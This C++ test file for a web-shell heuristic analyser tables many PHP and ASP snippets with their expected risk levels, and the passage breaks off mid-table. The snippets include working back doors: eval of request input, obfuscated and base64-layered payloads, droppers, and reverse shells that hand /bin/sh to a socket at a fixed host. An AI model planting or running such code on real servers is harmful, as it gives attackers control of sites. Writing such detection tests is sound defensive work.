// The heuristic analyser on snippets we wrote ourselves: the flows of back doors that no single
// literal names, in each language, and the benign idioms of real applications that must stay
// below the levels a scan or protection acts on.
#include <zlib.h>

#include <gtest/gtest.h>

#include <string>

#include "analysis/Decoders.h"
#include "analysis/Heuristics.h"
#include "analysis/ScriptAnalyser.h"
#include "analysis/Tokens.h"
#include "engine/ScriptLanguage.h"
#include "platform/Compression.h"

namespace webward {
namespace {

using analysis::AnalyseScript;
using analysis::TRisk;
using analysis::TSinkKind;

// One row of a test table. The sink defaults to Code, so rows about evaluated code leave it out,
// and Check ignores it in rows that expect TRisk::None.
struct TSnippet {
    const char* what;
    const char* file;  // its name gives the language
    std::string code;
    TRisk risk;
    TSinkKind sink = TSinkKind::Code;
};

std::string Describe(const analysis::TAnalysis& analysis, TLanguages language) {
    return ExplainAnalysis(analysis, language);
}

// Takes the language from the file name, analyses the snippet and compares risk and sink with the
// row. Enums are compared as integers so that a failure prints readable numbers, followed by the
// row's description and the analyser's own explanation.
void Check(const TSnippet& snippet) {
    const TLanguages language = LanguageOfName(snippet.file);
    const analysis::TAnalysis analysis = AnalyseScript(snippet.code, language);
    // A missing finding counts as TRisk::None, so rows that expect nothing need no separate path.
    const TRisk risk = analysis.Finding ? analysis.Finding->Risk : TRisk::None;
    EXPECT_EQ(static_cast<int>(risk), static_cast<int>(snippet.risk)) << snippet.what << "\n" << Describe(analysis, language);
    // The sink is compared only when there is a finding and the row expects one. An unexpected
    // finding has already failed on its risk, and a missing one has no sink to read.
    if (analysis.Finding && snippet.risk != TRisk::None) {
        EXPECT_EQ(static_cast<int>(analysis.Finding->Sink), static_cast<int>(snippet.sink)) << snippet.what << "\n"
                                                                                              << Describe(analysis, language);
    }
}

TEST(ScriptAnalyser, FindsPhpFlows) {
    const TSnippet cases[] = {
        {"input into eval through a variable", "a.php", "<?php $c = $_POST['c'];\n eval($c);", TRisk::Certain},
        {"input kept through a dead branch's constant", "a.php", "<?php $c = $_POST['c'];\nif (0) { $c = '1'; }\neval($c);",
         TRisk::Certain},
        {"a callback chosen by the request", "a.php", "<?php $k = $_REQUEST['k']; usort($list, $k);", TRisk::Certain,
         TSinkKind::Callback},
        {"input left in code outside its literals", "a.php", "<?php $c = $_GET['c'];\neval('$a = ' . $c . ';');", TRisk::Certain},
        {"input interpolated into code", "a.php", "<?php $c = $_GET['c'];\neval(\"echo 1; $c;\");", TRisk::Certain},
        {"a request body deciphered with the page's key", "a.php",
         "<?php $d = openssl_decrypt(file_get_contents('php://input'), 'AES128', 'e45e329feb5d925b'); eval($d);", TRisk::Certain},
        {"a request body XORed with the page's key, cut by explode", "a.php",
         "<?php $k = 'e45e329feb5d925b'; $p = file_get_contents('php://input');\n"
         "for ($i = 0; $i < strlen($p); $i++) { $p[$i] = $p[$i] ^ $k[$i + 1 & 15]; }\n$a = explode('|', $p);\neval($a[1]);",
         TRisk::Certain},
        {"a closure handed over as a callback", "a.php", "<?php call_user_func(function ($c) { system($c); }, $_GET['c']);",
         TRisk::Certain, TSinkKind::Command},
        {"an object of the file's class called through __invoke", "a.php",
         "<?php class C { function __invoke($p) { eval($p . ''); } }\n@call_user_func(new C(), $_POST['x']);", TRisk::Certain},
        {"code kept in an image's metadata, run by preg_replace", "a.php",
         "<?php $e = exif_read_data('pic.jpg');\npreg_replace($e['Make'], $e['Model'], '');", TRisk::Certain,
         TSinkKind::EncodedCode},
        {"the keys of the request's array, evaluated", "a.php", "<?php foreach ($_POST as $k => $v) { eval($k); }", TRisk::Certain},
        {"a shell's arguments from the request, through pcntl_exec", "a.php",
         "<?php pcntl_exec('/bin/sh', array('-c', $_GET['c']));", TRisk::Certain, TSinkKind::Command},
        {"a tunnel: the request's bytes to the host it names", "a.php",
         "<?php $s = fsockopen($_GET['host'], (int)$_GET['port']);\nfwrite($s, file_get_contents('php://input'));\necho fread($s, 8192);",
         TRisk::Dangerous, TSinkKind::Tunnel},
        {"a shell handed to a connection's descriptors", "a.php",
         "<?php $sock = fsockopen('10.0.0.1', 4444);\n$p = proc_open('/bin/sh -i', array(0 => $sock, 1 => $sock, 2 => $sock), $pipes);",
         TRisk::Certain, TSinkKind::Command},
        {"a shell redirected to the connection opened before it", "a.php",
         "<?php $sock = fsockopen('10.0.0.1', 4444); exec('/bin/sh -i <&3 >&3 2>&3');", TRisk::Certain, TSinkKind::Command},
        {"a parameter left in evaluated code, called with input", "a.php",
         "<?php $c = trim($_POST['k']);\n$v = load($c);\nfunction load($d) { @eval(\"\\$a = $d;\"); return $a; }", TRisk::Certain},
        {"an upload stored as a page, named by register_globals", "a.php",
         "<form enctype=\"multipart/form-data\"></form><?php move_uploaded_file($userfile, \"x.php\"); ?>", TRisk::Certain,
         TSinkKind::FileWrite},
        {"input after a command's separator", "a.php", "<?php system('cd /tmp && ' . $_POST['c']);", TRisk::Certain,
         TSinkKind::Command},
        {"a closure of several statements held in a variable", "a.php",
         "<?php $run = function ($a) { $b = trim($a); eval($b); };\n$run($_POST['c']);", TRisk::Certain},
        {"array_map over input with a named assert", "a.php", "<?php array_map('assert', $_POST);", TRisk::Certain,
         TSinkKind::Callback},
        {"a name built by concatenation", "a.php", "<?php $f = 'as' . 'se' . 'rt'; $f($_POST['c']);", TRisk::Certain,
         TSinkKind::DynamicCall},
        {"a name reversed", "a.php", "<?php $g = strrev('metsys'); $g($_GET['c']);", TRisk::Certain, TSinkKind::DynamicCall},
        {"a name built by the array functions", "a.php",
         "<?php $a = array('m','e','t','x','s','y','s');\n"
         "$f = implode('', array_reverse(array_diff(array_merge(array_slice($a, 0, 3), array_slice($a, 3)), array('x'))));\n$f($_GET['c']);",
         TRisk::Certain, TSinkKind::DynamicCall},
        {"a name of character codes mapped through chr", "a.php",
         "<?php $f = implode(array_map('chr', array(115, 121, 115, 116, 101, 109))); $f($_GET['c']);", TRisk::Certain,
         TSinkKind::DynamicCall},
        {"a name formatted from codes and a list", "a.php",
         "<?php $f = sprintf('%c%c%c', 115, 121, 115) . vsprintf('%s%s', array('t', 'em')) . str_repeat('', 3); $f($_GET['c']);",
         TRisk::Certain, TSinkKind::DynamicCall},
        {"a superglobal named by folding", "a.php", "<?php $a = ${'_PO'.'ST'}['x']; eval($a);", TRisk::Certain},
        {"code built piece by piece", "a.php", "<?php $s = 'ev'; $s .= 'al($_'; $s .= 'POST[1]);'; eval($s);", TRisk::Certain},
        {"decoded code that reads input", "a.php",
         "<?php eval(base64_decode(str_replace(' ', '+', 'ZXZhbCgkX1BPU1RbJ3gnXSk7')));", TRisk::Certain},
        {"an encoder's own decoder: strtr and a literal ereg_replace", "a.php",
         "<?php $_F=__FILE__;$_X='Pz48P3BocCA1djFsKCRfUE9TVFsneCddKTs=';eval(base64_decode('"
         "JF9YPWJhc2U2NF9kZWNvZGUoJF9YKTskX1g9c3RydHIoJF9YLCcxMjM0NTZhb3VpZScsJ2FvdWllMTIzNDU2Jyk7JF9SPWVyZWdfcmVwbGFjZSgnX19G"
         "SUxFX18nLCInIi4kX0YuIiciLCRfWCk7ZXZhbCgkX1IpOw=='));",
         TRisk::Certain},
        {"code kept as HTML entities", "a.php",
         "<?php eval(html_entity_decode('system(&quot;id&quot;); eval(&#36;_POST[&#x27;x&#x27;]);'));", TRisk::Certain},
        {"either of two constant payloads behind a check of the file's own digest", "a.php",
         "<?php eval(strcmp(sha1(file_get_contents(__FILE__)), 'x') ? base64_decode('ZWNobyAxOw==') : "
         "base64_decode('ZXZhbCgkX1BPU1RbJ3gnXSk7'));",
         TRisk::Certain},
        {"four layers of decoded code", "a.php",
         "<?php eval(base64_decode('ZXZhbChiYXNlNjRfZGVjb2RlKCdaWFpoYkNoaVlYTmxOalJmWkdWamIyUmxLQ2RhV0Zwb1lrTm9hVmxZVG14T2FsSm1X"
         "a2RXYW1JeVVteExRMlJoVjBad2IxbHJUbTVoTVdkNFVXeENWazFXU21sVGFrNXVZbXhvVkdGNlkyNUxVMnMzSnlrcE93PT0nKSk7'));",
         TRisk::Certain},
        {"input decoded then evaluated", "a.php", "<?php eval(gzinflate(base64_decode($_POST['z'])));", TRisk::Certain},
        {"a command from a header", "a.php", "<?php system($_SERVER['HTTP_X_CMD']);", TRisk::Certain, TSinkKind::Command},
        {"getenv of a header", "a.php", "<?php passthru(getenv('HTTP_CMD'));", TRisk::Certain, TSinkKind::Command},
        {"backticks with interpolation", "a.php", "<?php echo `{$_GET['c']}`;", TRisk::Certain, TSinkKind::Command},
        {"a command through a user function", "a.php", "<?php echo run($_GET['c']);\nfunction run($c) { return shell_exec($c); }",
         TRisk::Certain, TSinkKind::Command},
        {"a shell prefix does not dilute the command", "a.php", "<?php system('cmd /c ' . $_GET['c']);", TRisk::Certain,
         TSinkKind::Command},
        {"the request body included", "a.php", "<?php include 'php://input';", TRisk::Certain, TSinkKind::Include},
        {"preg_replace with /e on input", "a.php", "<?php preg_replace('/.*/e', $_POST['r'], '');", TRisk::Certain},
        {"heredoc interpolation", "a.php", "<?php $c = <<<EOT\n{$_POST['c']}\nEOT;\nassert($c);", TRisk::Certain},
        {"bitwise-spelt function name", "a.php", "<?php $f = ('A' ^ ' ') . ('S' ^ ' ') . 'sert'; $f($_POST[1]);",
         TRisk::Certain, TSinkKind::DynamicCall},
        {"a hidden name without input", "a.php", "<?php $f = str_rot13('flfgrz'); $f('id');", TRisk::Certain,
         TSinkKind::DynamicCall},
        {"names hidden among junk that str_replace drops", "a.php",
         "<?php $r = str_replace('q', '', 'sqtqr_qrqeqpqlqaqcqe'); $f = $r('z', '', 'azszszezrzt'); $f('1');", TRisk::Certain,
         TSinkKind::DynamicCall},
        {"a name spelt in escapes", "a.php", "<?php $f = \"\\x73\\x79\\163\\x74em\"; $f('id');", TRisk::Certain,
         TSinkKind::DynamicCall},
        {"a decoded name the file also writes whole", "a.php",
         "<?php $f = str_rot13('rkrp'); if (function_exists('exec')) $f('id');", TRisk::Dangerous,
         TSinkKind::DynamicCall},
        {"a decoded callback name", "a.php", "<?php array_map(base64_decode('YXNzZXJ0'), array('1'));", TRisk::Certain,
         TSinkKind::Callback},
        {"extract then a dynamic call", "a.php", "<?php extract($_REQUEST); $a($b);", TRisk::Certain, TSinkKind::DynamicCall},
        {"GLOBALS names a superglobal", "a.php", "<?php eval($GLOBALS['_POST']['x']);", TRisk::Certain},
        {"a file written where and with what the request says", "a.php",
         "<?php file_put_contents($_GET['f'], $_POST['d']);", TRisk::Certain, TSinkKind::FileWrite},
        {"input assigned after its use in the text, run first through goto", "a.php",
         "<?php goto a; b: eval($c); exit; a: $c = $_POST['c']; goto b;", TRisk::Certain},
        {"an unterminated string still reads the code before it", "a.php", "<?php eval($_POST['a']); $x = 'open", TRisk::Certain},
        {"an object's field read by a method defined first", "a.php",
         "<?php class C { function __destruct() { eval($this->a); } } $c = new C; $c->a = $_POST['a'];", TRisk::Certain},
        {"request fields made variables in a loop", "a.php", "<?php foreach ($_POST as $k => $v) { $$k = $v; } $f($g);",
         TRisk::Certain, TSinkKind::DynamicCall},
        {"output buffered into assert", "a.php", "<?php ob_start('assert'); echo $_POST['x']; ob_end_flush();", TRisk::Dangerous,
         TSinkKind::Callback},
        {"a stream opened where the request says, filled by it", "a.php",
         "<?php $h = fopen($_GET['f'], 'w'); fwrite($h, $_POST['c']);", TRisk::Certain, TSinkKind::FileWrite},
        {"an upload stored under the name the request gives", "a.php",
         "<?php move_uploaded_file($_FILES['f']['tmp_name'], $_FILES['f']['name']);", TRisk::Certain, TSinkKind::FileWrite},
        {"uploads of a multiple field stored under their own names", "a.php",
         "<?php foreach ($_FILES['p']['error'] as $k => $e) move_uploaded_file($_FILES['p']['tmp_name'][$k], $_FILES['p']['name'][$k]);",
         TRisk::Certain, TSinkKind::FileWrite},
        {"an encoder's own decoder function, run on its constant", "a.php",
         "<?php if (!function_exists('d')) { function d($s) { $o = ''; for ($i = 0; $i < strlen($s); $i++) "
         "{ $o .= chr(ord($s[$i]) - 1); } return $o; } }\neval(d('tztufn)%`HFU\\(d(^*<'));",
         TRisk::Certain, TSinkKind::Command},
        {"a shell whose standard input reads from a connection", "a.php",
         "<?php $s = fsockopen('10.0.0.1', 4444); $p = proc_open('/bin/sh -i', array(0 => array('pipe', 'r')), $pipes);\n"
         "while (!feof($s)) { $c = fread($s, 1024); fwrite($pipes[0], $c); }",
         TRisk::Certain, TSinkKind::Command},
        {"code kept in a class's doc comment, read back by reflection", "a.php",
         "<?php\n/**\n * sys\n * tem\n */\nclass Doc { }\n$r = new ReflectionClass('Doc'); $d = $r->getDocComment();\n"
         "$f = substr($d, strpos($d, 'sys'), 3) . substr($d, strpos($d, 'tem'), 3); $f($_GET['c']);",
         TRisk::Certain, TSinkKind::DynamicCall},
        {"an upload stored as a page of the site", "a.php",
         "<?php move_uploaded_file($_FILES['p']['tmp_name'], './probe.php');", TRisk::Certain, TSinkKind::FileWrite},
        {"an upload stored under its own name beside the page", "a.php",
         "<?php move_uploaded_file($_FILES['f']['tmp_name'], dirname(__FILE__) . '/' . basename($_FILES['f']['name']));",
         TRisk::Dangerous, TSinkKind::FileWrite},
        {"an upload stored in the working folder under a name the request gives", "a.php",
         "<?php $d = getcwd(); $to = $d . DIRECTORY_SEPARATOR; move_uploaded_file($_FILES['f']['tmp_name'], $to . $_POST['n']);",
         TRisk::Dangerous, TSinkKind::FileWrite},
        {"an application's page writes where and what the request says", "a.php",
         "<?php file_put_contents($_GET['f'], $_POST['d']);\nrequire_once 'admin/session.php';", TRisk::Dangerous,
         TSinkKind::FileWrite},
        {"mb_ereg_replace with the e option", "a.php", "<?php mb_ereg_replace('.*', $_REQUEST['z'], '', 'e');", TRisk::Certain},
        {"input that starts a command line, redirections after it", "a.php",
         "<?php extract($_POST); $command .= \" 1> $tmp 2>&1; \"; $command .= ' -F'; system($command);", TRisk::Certain,
         TSinkKind::Command},
        {"escapeshellcmd of a whole command the request gives", "a.php", "<?php system(escapeshellcmd($_GET['c']));",
         TRisk::Certain, TSinkKind::Command},
        {"a shell behind a launcher and a quote", "a.asp",
         "<%\nSet s = CreateObject(\"WScript.Shell\")\nc = Request.Form(\"c\")\ns.Run(\"win.com cmd.exe /c \"\"\" & c & \" > t.txt\")\n%>",
         TRisk::Certain, TSinkKind::Command},
        {"a callback given last to a comparison of arrays", "a.php",
         "<?php array_udiff_assoc(array($_REQUEST['p']), array(1), 'assert');", TRisk::Certain, TSinkKind::Callback},
        {"a name picked from an exploded constant", "a.php",
         "<?php $ch = explode('.', 'a.ass.b.er.t'); array_intersect_ukey(array($_REQUEST['p'] => 1), array(1), $ch[1].$ch[3].$ch[4]);",
         TRisk::Certain, TSinkKind::Callback},
        {"a closure held in a variable", "a.php", "<?php $f = function($x) { system($x); }; $f($_GET['c']);", TRisk::Certain,
         TSinkKind::Command},
        {"an arrow function kept in an array literal", "a.php",
         "<?php $h = ['run' => fn($c) => shell_exec($c)]; echo $h['run']($_REQUEST['q']);", TRisk::Certain, TSinkKind::Command},
        {"a callable kept in an array of arrays", "a.php",
         "<?php $item['w'] = 'assert'; $array[] = $item; $array[0]['w']($_POST['p']);", TRisk::Certain,
         TSinkKind::DynamicCall},
        {"a file manager: list, read, delete and rename where the request says", "a.php",
         "<?php $d = $_GET['d'];\nforeach (scandir($d) as $f) echo $f;\nif (isset($_GET['v'])) readfile($_GET['v']);\n"
         "if (isset($_GET['rm'])) unlink($_GET['rm']);\nif (isset($_POST['to'])) rename($_POST['from'], $_POST['to']);",
         TRisk::Dangerous, TSinkKind::FileManager},
        {"request input written into a page of the site", "a.php",
         "<?php file_put_contents('code.php', '<?php ' . $_REQUEST['code'] . ' ?>');", TRisk::Certain, TSinkKind::FileWrite},
        {"an application's page writes the request's text into a page", "a.php",
         "<?php require 'admin/auth.php'; file_put_contents('../config.php', $_POST['content']);", TRisk::Dangerous,
         TSinkKind::FileWrite},
        {"request input written through a stream on a page", "a.asp",
         "<%\nSet fso = CreateObject(\"Scripting.FileSystemObject\")\nSet f = fso.CreateTextFile(Server.MapPath(\"x.asp\"))\n"
         "f.Write Request(\"c\")\n%>",
         TRisk::Certain, TSinkKind::FileWrite},
        {"a shell handed to a host: commands read from the connection", "a.php",
         "<?php $s = fsockopen('198.51.100.7', 4444);\nwhile ($c = trim(fgets($s, 1024))) fputs($s, shell_exec($c));",
         TRisk::Certain, TSinkKind::Command},
        {"filter_var's callback filter runs assert on input", "a.php",
         "<?php filter_var($_REQUEST['p'], FILTER_CALLBACK, array('options' => 'assert'));", TRisk::Certain,
         TSinkKind::Callback},
        {"a function named by a key of the request", "a.php", "<?php $f = (string)key($_GET); $f($_GET[$f]);", TRisk::Certain,
         TSinkKind::DynamicCall},
        {"a SQL console: the request's query on the request's server", "a.php",
         "<?php $c = mysqli_connect($_POST['host'], $_POST['user'], $_POST['pass']);\n"
         "$r = mysqli_query($c, $_POST['sql']); while ($row = mysqli_fetch_row($r)) print_r($row);",
         TRisk::Dangerous, TSinkKind::SqlConsole},
        {"a file manager through functions of its own", "a.php",
         "<?php function ls($d) { return scandir($d); } function show($f) { readfile($f); }\n"
         "function rm($f) { unlink($f); } function mv($a, $b) { rename($a, $b); }\n"
         "ls($_GET['d']); show($_GET['f']); rm($_GET['r']); mv($_POST['a'], $_POST['b']);",
         TRisk::Dangerous, TSinkKind::FileManager},
        {"a header written in a branch never taken is still the request's", "a.php",
         "<?php if (0) { $_SERVER['HTTP_CMD'] = 'id'; } system($_SERVER['HTTP_CMD']);", TRisk::Certain, TSinkKind::Command},
        {"names hidden in server variables the page sets itself", "a.php",
         "<?php $_SERVER['HTTP_Q'] = 'XXXXcreate_'; $f = substr($_SERVER['HTTP_Q'], 4) . 'FUNCTION';\n"
         "$g = $f('', base64_decode('ZXZhbCgkX1BPU1RbMV0pOw==')); $g();",
         TRisk::Certain, TSinkKind::DynamicCall},
        {"a dropper writes a page that runs request input", "a.php",
         "<?php $p = '<?php system(\"$_GET[c]\"); ?>'; $h = fopen('../g.php', 'w'); fwrite($h, $p);", TRisk::Certain,
         TSinkKind::FileWrite},
    };
    for (const TSnippet& snippet : cases) Check(snippet);
}

TEST(ScriptAnalyser, LeavesBenignPhpIdiomsAlone) {
    const TSnippet cases[] = {
        {"escaped command argument", "a.php", "<?php system('ls ' . escapeshellarg($_GET['d']));", TRisk::None},
        {"escapeshellcmd of a command the file starts", "a.php", "<?php system(escapeshellcmd('convert ' . $_GET['f']));",
         TRisk::None},
        {"a closure that cleans what it is given", "a.php",
         "<?php $clean = function($v) { return htmlspecialchars($v); }; echo $clean($_GET['q']);", TRisk::None},
        {"a handler taken from an array the file fills", "a.php",
         "<?php $h[] = 'trim'; $h[] = 'strtolower'; $v = $h[1]($_POST['q']); echo $v;", TRisk::None},
        {"an installer writes its settings file", "a.php",
         "<?php $c = '<?php $db = \"' . addslashes($_POST['db']) . '\"; ?>'; file_put_contents('config.php', $c);",
         TRisk::None},
        {"a mail client reads the server's replies", "a.php",
         "<?php $s = fsockopen($host, 25); fputs($s, \"HELO x\\r\\n\"); $reply = fgets($s, 512);\n"
         "if (substr($reply, 0, 3) != '250') error_log($reply);",
         TRisk::None},
        {"filter_var's callback filter with the application's own cleaner", "a.php",
         "<?php $v = filter_var($_POST['q'], FILTER_CALLBACK, array('options' => 'strtolower')); echo htmlspecialchars($v);",
         TRisk::None},
        {"an installer connects where the request says and runs its own SQL", "a.php",
         "<?php $c = mysqli_connect($_POST['host'], $_POST['user'], $_POST['pass']);\n"
         "mysqli_query($c, 'CREATE TABLE t (id INT)'); mysqli_query($c, \"INSERT INTO t VALUES ('\" . $_POST['id'] . \"')\");",
         TRisk::None},
        {"a server variable the page itself sets, read back", "a.php",
         "<?php $_SERVER['APP_MODE'] = 'echo 1;'; eval($_SERVER['APP_MODE']);", TRisk::None},
        {"a form's text saved into the application's log", "a.php",
         "<?php require 'lib.php';\n$h = fopen('logs/notes.txt', 'a'); fwrite($h, $_POST['note']);", TRisk::None},
        {"a page of code written from constant text", "a.php",
         "<?php file_put_contents('cache/x.php', '<?php return array(\"a\" => 1); ?>');", TRisk::None},
        {"input inside a literal of evaluated code", "a.php", "<?php eval('$t = \"' . $_GET['t'] . '\";');", TRisk::Suspicious},
        {"input after code in a comment", "a.php", "<?php eval('$a = 1; // ' . $_GET['t']);", TRisk::Suspicious},
        {"input left in code by an application's page", "a.php",
         "<?php require 'lib.php';\neval('$a = ' . $_GET['t'] . ';');", TRisk::Suspicious},
        {"the keys of the page's own list, after extract", "a.php",
         "<?php extract($_POST); $types = array('ls_a' => 'A', 'ls_b' => 'B');\nforeach ($types as $type => $title) { system('ls ' . $type); }",
         TRisk::None},
        {"an image's metadata shown", "a.php", "<?php $e = exif_read_data($path);\necho htmlspecialchars($e['Model']);", TRisk::None},
        {"a form's text sent to the page's own mail server", "a.php",
         "<?php $s = fsockopen('mail.example.org', 25); fwrite($s, 'DATA ' . $_POST['body']);", TRisk::None},
        {"a port checked at a host the request names", "a.php",
         "<?php $s = @fsockopen($_GET['host'], 80, $n, $e, 2); echo $s ? 'up' : 'down';", TRisk::None},
        {"input after the program's name", "a.php", "<?php exec('/usr/bin/du -sh ' . $_GET['d'] . ' 2>&1');", TRisk::Suspicious,
         TSinkKind::Command},
        {"a number from the request", "a.php", "<?php $p = intval($_GET['p']); eval('$x = ' . $p . ';');", TRisk::None},
        {"an action chosen from a fixed array", "a.php", "<?php $h = $handlers[$_GET['a']]; call_user_func($h);", TRisk::None},
        {"a literal callback", "a.php", "<?php $t = array_map('trim', $_POST['list']);", TRisk::None},
        {"a language file by name, mixed with a path", "a.php", "<?php include 'lang/' . $_GET['l'] . '.php';", TRisk::None},
        {"output of input", "a.php", "<?php echo htmlspecialchars($_POST['name']); print $_GET['q'];", TRisk::None},
        {"an upload stored in a folder below the page", "a.php",
         "<?php move_uploaded_file($_FILES['f']['tmp_name'], dirname(__FILE__) . DIRECTORY_SEPARATOR . 'img' . DIRECTORY_SEPARATOR . "
         "$_FILES['f']['name']);",
         TRisk::None},
        {"a module's method stores its image beside itself", "a.php",
         "<?php class Block { function save() { move_uploaded_file($_FILES['i']['tmp_name'], __DIR__ . '/' . $_FILES['i']['name']); } }\n"
         "$b = new Block(); $b->save();",
         TRisk::Suspicious, TSinkKind::FileWrite},
        {"a form's text piped to a mailer", "a.php",
         "<?php $p = proc_open('/usr/sbin/sendmail -t', array(0 => array('pipe', 'r')), $pipes); fwrite($pipes[0], $_POST['body']);",
         TRisk::Suspicious, TSinkKind::FileWrite},
        {"an upload stored under a fixed name that is no page", "a.php",
         "<?php move_uploaded_file($_FILES['p']['tmp_name'], 'avatars/me.png');", TRisk::None},
        {"an upload moved to a fixed folder", "a.php",
         "<?php move_uploaded_file($_FILES['f']['tmp_name'], 'up/' . basename($_FILES['f']['name']));", TRisk::None},
        {"a dynamic class", "a.php", "<?php $c = $_POST['module']; $m = new $c(); $m->run();", TRisk::None},
        {"an assertion", "a.php", "<?php function f($x) { assert(is_array($x)); } f($_GET);", TRisk::None},
        {"eval of a constant", "a.php", "<?php eval('$a = 1;');", TRisk::None},
        {"inline HTML looks like code", "a.php", "eval($_POST['x']) <?php echo 1; ?> system($_GET['c'])", TRisk::None},
        {"comments", "a.php", "<?php // eval($_POST['x']);\n/* system($_GET['c']); */ echo 1;", TRisk::None},
        {"a fixed method of an object built from the request, as a comparison", "a.php",
         "<?php usort($rows, array(new Sorter($_GET['by']), 'compare'));", TRisk::None},
        {"the request picks one of the page's numbered steps", "a.php", "<?php call_user_func('step' . $_POST['n'], $params);",
         TRisk::None},
        {"the request completes the start of a code runner's name", "a.php",
         "<?php call_user_func('as' . $_GET['f'], $_POST['x']);", TRisk::Suspicious, TSinkKind::Callback},
        {"the request's name after text the analyser does not know", "a.php",
         "<?php call_user_func($p . $_GET['f'], $_POST['x']);", TRisk::Suspicious, TSinkKind::Callback},
        {"the request's name after the root namespace", "a.php",
         "<?php call_user_func('\\\\' . $_GET['f'], $_POST['x']);", TRisk::Suspicious, TSinkKind::Callback},
        {"a feed's writer chosen by the request's type", "a.php", "<?php $f = 'output_' . $_GET['t']; $f($feed);", TRisk::None},
        {"a variable function the request completes from a command runner's start", "a.php",
         "<?php $f = 'sys' . $_GET['t']; $f($x);", TRisk::Suspicious, TSinkKind::DynamicCall},
        {"a dispatcher that checks the name against a list", "a.php",
         "<?php $f = $_REQUEST['f']; if (isset($map[$m][$f])) call_user_func($f, $p);", TRisk::Suspicious, TSinkKind::Callback},
        {"an installer includes the file the request names", "a.php",
         "<?php $m = urldecode($_REQUEST['m']); if (is_file($m)) include($m);", TRisk::None},
        {"an installer includes the file the request names, beside a command", "a.php",
         "<?php $m = urldecode($_REQUEST['m']); if (is_file($m)) include($m); exec('ls');", TRisk::Suspicious,
         TSinkKind::Include},
        {"a media page: list, upload and delete in the request's folder", "a.php",
         "<?php $d = $_GET['d'];\nforeach (scandir($d) as $f) echo $f;\n"
         "move_uploaded_file($_FILES['f']['tmp_name'], $d . '/' . basename($_FILES['f']['name']));\nunlink($_GET['rm']);",
         TRisk::None},
        {"an application's file manager, behind the login it includes", "a.php",
         "<?php require 'admin/auth.php';\n$d = $_GET['d'];\nforeach (scandir($d) as $f) echo $f;\nreadfile($_GET['v']);\n"
         "unlink($_GET['rm']);\nrename($_POST['from'], $_POST['to']);",
         TRisk::None},
        {"a method named forName is not Class.forName", "a.jsp", "<% Outcome o = Outcome.forName(request.getParameter(\"o\")); %>",
         TRisk::None},
    };
    for (const TSnippet& snippet : cases) Check(snippet);
}

TEST(ScriptAnalyser, FindsAspFlows) {
    const TSnippet cases[] = {
        {"eval of a variable across blocks", "a.asp", "<% x = request(\"p\") %><% eval x %>", TRisk::Certain},
        {"Execute split over statements", "a.asp", "<%\na = Request.Form(\"a\")\nb = a\nExecute(b)\n%>", TRisk::Certain},
        {"code built onto a variable never set (VBScript's Empty)", "a.asp",
         "<%\ns = s & Chr(69) & \"xecute\"\ns = s & \" Request(\"\"c\"\")\"\nExecute s\n%>", TRisk::Certain},
        {"ExecuteGlobal of a reversed name", "a.asp", "<% ExecuteGlobal StrReverse(Request(\"c\")) %>", TRisk::Certain},
        {"a shell object runs input", "a.asp",
         "<%\nSet s = Server.CreateObject(\"WScript.Shell\")\ns.Run Request(\"c\"), 0, True\n%>", TRisk::Certain,
         TSinkKind::Command},
        {"a Chr-spelt Execute of input left in its code", "a.asp", "<% Execute(Chr(114) & \"esponse.write 1\" & Request(\"c\")) %>",
         TRisk::Certain},
        {"input left in code by an application's page", "a.asp",
         "<!-- #include file=\"lib.asp\" -->\n<% Execute \"j=\" & Request.Form(\"x\") %>", TRisk::Suspicious},
        {"input inside a literal of the code", "a.asp", "<% Execute \"s = \"\"\" & Request(\"x\") & \"\"\"\" %>",
         TRisk::Suspicious},
        {"JScript eval in a server script", "a.asp",
         "<script language=\"jscript\" runat=\"server\">eval(Request.Item[\"c\"]);</script>", TRisk::Certain},
        {"a doubled quote inside a string", "a.asp", "<% s = \"a\"\"b\" : Execute Request(\"x\") %>", TRisk::Certain},
        {"a JScript shell object", "a.asp",
         "<%@ Language=\"JScript\" %><% var s = new ActiveXObject(\"WScript.Shell\"); s.Exec(Request.Form(\"c\")); %>",
         TRisk::Certain, TSinkKind::Command},
        {"a function that returns its argument by its own name", "a.asp",
         "<%\nFunction f(x)\n  f = x\nEnd Function\nExecute f(Request(\"c\"))\n%>", TRisk::Certain},
        {"code joined from an Array of pieces", "a.asp",
         "<%\na = Array(\"ev\", \"al req\", \"uest(\"\"c\"\")\")\nExecute(Join(a, \"\"))\n%>", TRisk::Certain},
        {"code picked from a Split constant", "a.asp",
         "<%\na = Split(\"ev|al req|uest(\"\"c\"\")\", \"|\")\nExecute(a(0) & a(1) & a(2))\n%>", TRisk::Certain},
        {"the script control given code from the request", "a.asp",
         "<%\nSet sc = Server.CreateObject(\"MSScriptControl.ScriptControl\")\nsc.Language = \"VBScript\"\n"
         "sc.AddCode Request(\"c\")\n%>",
         TRisk::Certain},
        {"a dead branch that writes a constant over the input", "a.asp",
         "<%\nc = Request(\"c\")\nIf False Then c = \"1\"\nExecute c\n%>", TRisk::Certain},
        {"a file manager over the file system object", "a.asp",
         "<%\nSet fso = Server.CreateObject(\"Scripting.FileSystemObject\")\nSet fo = fso.GetFolder(Request(\"p\"))\n"
         "Set t = fso.OpenTextFile(Request(\"f\"))\nfso.DeleteFile Request(\"d\")\nfso.CopyFile Request(\"s\"), Request(\"t\")\n%>",
         TRisk::Dangerous, TSinkKind::FileManager},
        {"a SQL console over ADO, its connection string kept in the session", "a.asp",
         "<%\nSession(\"db\") = Request(\"db\")\nSet c = Server.CreateObject(\"ADODB.Connection\")\nc.Open Session(\"db\")\n"
         "Set rs = c.Execute(Request.Form(\"sql\"))\n%>",
         TRisk::Dangerous, TSinkKind::SqlConsole},
        {"a file system object released in another branch", "a.asp",
         "<%\nSet fso = Server.CreateObject(\"Scripting.FileSystemObject\")\nSelect Case Request(\"a\")\nCase \"x\"\n"
         "Set fso = Nothing\nCase \"save\"\nSet f = fso.CreateTextFile(Request.Form(\"p\"))\nf.Write Request.Form(\"d\")\n"
         "End Select\n%>",
         TRisk::Certain, TSinkKind::FileWrite},
        {"a page that includes the site's own checks writes where and what the request says", "a.asp",
         "<!--#include file=\"admin_check.asp\"-->\n<%\nSet fso = CreateObject(\"Scripting.FileSystemObject\")\n"
         "Set f = fso.CreateTextFile(Request(\"p\"))\nf.Write Request(\"d\")\n%>",
         TRisk::Dangerous, TSinkKind::FileWrite},
        {"a text file opened for writing where the request says, filled by it", "a.asp",
         "<%\nSet fso = CreateObject(\"Scripting.FileSystemObject\")\nSet f = fso.OpenTextFile(Request(\"p\"), 2, True)\n"
         "f.Write Request(\"d\")\n%>",
         TRisk::Certain, TSinkKind::FileWrite},
